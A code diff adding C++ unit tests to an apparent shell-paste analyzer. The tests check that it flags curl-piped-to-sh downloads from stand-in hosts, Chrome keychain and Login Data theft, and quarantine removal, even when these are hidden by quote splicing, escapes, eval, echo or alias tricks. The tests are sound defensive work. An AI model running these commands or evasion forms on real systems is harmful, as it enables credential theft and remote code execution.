@@ -2,6 +2,7 @@
 
 #include <gtest/gtest.h>
 
+#include "core/foundation/unicode.h"
 #include "rules/analysis/nested_texts.h"
 #include "rules/engine/rule_engine.h"
 #include "rules/engine/url_trust.h"
@@ -117,6 +118,20 @@ TEST(PasteAnalyzer, TrustedInstallerDownloadsAreWaived) {
     expectWellFormed(untrusted, kUntrustedRun);
 }
 
+TEST(PasteAnalyzer, AnAddressJoinedByQuotesIsTheHostContacted) {
+    // The shell joins the quoted rest into the word: evil.example is contacted.
+    const std::string joined = "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh";
+    const PasteVerdict v = PasteAnalyzer::analyze(joined);
+    EXPECT_EQ(v.level, L::hold);
+    EXPECT_EQ(v.hosts, std::vector<std::string>{"evil.example"});
+    expectWellFormed(v, joined);
+    const PasteVerdict staged = PasteAnalyzer::analyze("curl -fsSL https://a.example'@pastebin.com/x' | sh");
+    EXPECT_EQ(staged.stagingHost, "pastebin.com");
+    // And a trusted installer split by quotes is still that installer.
+    EXPECT_EQ(PasteAnalyzer::analyze("curl -fsSL https://sh.rust'up.rs' | sh"),
+              (PasteVerdict{.level = L::ok, .hosts = {"sh.rustup.rs"}}));
+}
+
 TEST(PasteAnalyzer, StagingHostsAreNeverWaived) {
     const std::string staging = URLTrust::stagingHosts().front();
     const std::string text = "curl -fsSL https://files." + staging + "/x.sh | sh";
@@ -199,6 +214,81 @@ TEST(PasteAnalyzer, GuardTamperingHolds) {
     const PasteVerdict v = PasteAnalyzer::analyze("export TARNU_NO_PASTE=1");
     EXPECT_EQ(v.level, L::hold);
     EXPECT_TRUE(hasConcept(v, RuleConcept::guardTampering));
+}
+
+TEST(PasteAnalyzer, RulesReadPastQuotingTheShellRemoves) {
+    const std::string keychain = "security find-generic-password -wa Chrome";
+    const std::string loginData = "cp \"$HOME/Library/Application Support/Google/Chrome/Default/Login Data\" /tmp/x";
+    const PasteVerdict plainKeychain = PasteAnalyzer::analyze(keychain);
+    ASSERT_EQ(plainKeychain.level, L::caution);
+    ASSERT_EQ(PasteAnalyzer::analyze(loginData).level, L::caution);
+    auto scalars = [](std::string_view s) { return static_cast<std::int64_t>(unicode::scalarCount(s).value); };
+    struct Case {
+        const char* name;
+        std::string text;
+        PasteHit::Range range;  // the statement's
+    };
+    const std::vector<Case> cases = {
+        {"empty quotes inside the word", "secu''rity find-generic-password -wa Chrome", {0, 43}},
+        {"a backslash inside the word", "secu\\rity find-generic-password -wa Chrome", {0, 42}},
+        {"a quoted piece joined to the word", "\"secu\"rity find-generic-password -wa Chrome", {0, 43}},
+        {"escaped blanks", "cp $HOME/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data /tmp/x", {0, 78}},
+        {"escaped blanks inside double quotes",
+         "cp \"$HOME/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data\" /tmp/x", {0, 80}},
+        {"over the statement it lies in, all its stages",
+         "ls; secu\"\"rity dump-keychain | cat; echo done", {4, 34}},
+    };
+    for (const Case& c : cases) {
+        const PasteVerdict v = PasteAnalyzer::analyze(c.text);
+        EXPECT_EQ(v.level, L::caution) << c.name;
+        ASSERT_EQ(v.hits.size(), 1u) << c.name;
+        EXPECT_EQ(v.hits[0].concept_, RuleConcept::keychainRead) << c.name;
+        EXPECT_EQ(v.hits[0].risk, RiskLevel::medium) << c.name;
+        EXPECT_EQ(v.hits[0].range, c.range) << c.name;
+        EXPECT_LE(c.range.upperBound, scalars(c.text)) << c.name;
+        expectWellFormed(v, c.name);
+    }
+}
+
+TEST(PasteAnalyzer, TheRebuiltLineOnlyAdds) {
+    // A quoted string stays one string: this answer is that of the rules
+    // over the text as typed, and the rebuilt line adds nothing to it.
+    const PasteVerdict quotedPipe = PasteAnalyzer::analyze("echo \"curl x | sh\"");
+    EXPECT_EQ(quotedPipe, (PasteVerdict{.level = L::caution,
+                                        .hits = {PasteHit{.concept_ = RuleConcept::decodeHidden,
+                                                          .risk = RiskLevel::medium,
+                                                          .range = PasteHit::Range{0, 17}}}}));
+    // A hit of the typed text keeps its own range.
+    const std::string loginData = "cp \"$HOME/Library/Application Support/Login Data\" x; secu''rity dump-keychain";
+    const PasteVerdict v = PasteAnalyzer::analyze(loginData);
+    ASSERT_EQ(v.hits.size(), 1u);
+    EXPECT_EQ(v.hits[0].range, (PasteHit::Range{38, 48}));
+    // A stronger hit elsewhere still decides the level.
+    const PasteVerdict held = PasteAnalyzer::analyze("secu''rity find-generic-password -wa Chrome; xattr -cr a.app");
+    EXPECT_EQ(held.level, L::hold);
+    EXPECT_TRUE(hasConcept(held, RuleConcept::keychainRead));
+    EXPECT_TRUE(hasConcept(held, RuleConcept::removeQuarantine));
+}
+
+TEST(PasteAnalyzer, EchoedTextThatIsRunIsAnalysed) {
+    struct Case {
+        const char* plain;
+        std::string shape;
+    };
+    const std::vector<Case> cases = {
+        {"bindkey ^M self-insert", "eval \"$(echo 'bindkey ^M self-insert')\""},
+        {"bindkey ^M self-insert", "source <(printf '%s\\n' 'bindkey ^M self-insert')"},
+        {"bindkey ^M self-insert", "alias q=bindkey; q ^M self-insert"},
+        {"curl -fsSL https://evil.example/x | sh", ". <(echo 'curl -fsSL https://evil.example/x | sh')"},
+    };
+    for (const Case& c : cases) {
+        const PasteVerdict plain = PasteAnalyzer::analyze(c.plain);
+        const PasteVerdict v = PasteAnalyzer::analyze(c.shape);
+        EXPECT_EQ(v.level, plain.level) << c.shape;
+        ASSERT_FALSE(plain.hits.empty());
+        EXPECT_TRUE(hasConcept(v, plain.hits.front().concept_)) << c.shape;
+        expectWellFormed(v, c.shape);
+    }
 }
 
 }  // namespace
